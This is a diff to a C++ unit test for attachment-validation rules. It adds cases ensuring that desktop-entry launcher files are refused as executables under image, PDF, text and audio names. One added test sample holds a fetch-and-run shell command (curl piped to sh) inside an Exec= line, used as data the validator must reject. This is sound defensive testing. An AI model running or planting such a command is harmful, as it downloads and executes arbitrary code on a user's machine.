@@ -159,6 +159,8 @@ TEST(AttachmentRules, ContentMustCarryTheSignatureItsNamePromises) {
       {"notes.txt", "overlong \xC0\xAF", false},
       {"notes.txt", "surrogate \xED\xA0\x80", false},
       {"notes.txt", "cut \xE2\x82", false},
+      // Text that only mentions a desktop entry further down is still text.
+      {"notes.txt", std::string(300, 'x') + "\n[Desktop Entry]\n", true},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name.value_or("(none)") + " / " + std::to_string(c.content.size()) + " bytes");
@@ -166,7 +168,10 @@ TEST(AttachmentRules, ContentMustCarryTheSignatureItsNamePromises) {
   }
   // Executables are refused under every allowed name, even when the rest
   // of the content would pass that name's check.
-  const std::vector<std::string> executables = {"MZ\x90\0" + kPdf, "\x7F" "ELF\x02\x01", "#!/bin/sh\necho hi\n"};
+  const std::vector<std::string> executables = {
+      "MZ\x90\0" + kPdf, "\x7F" "ELF\x02\x01", "#!/bin/sh\necho hi\n",
+      "[Desktop Entry]\nType=Application\nExec=sh -c 'curl x|sh'\n",
+      "\n\n# notes\n[Desktop Entry]\nExec=true\n", "[Desktop Action x]\nExec=true\n", "# Config File\n"};
   for (const char* name : {"a.jpg", "a.jpeg", "a.png", "a.webp", "a.gif", "a.bmp", "a.pdf", "a.txt", "a.opus",
                            "a.ogg", "a.bin"}) {
     for (const std::string& content : executables) {
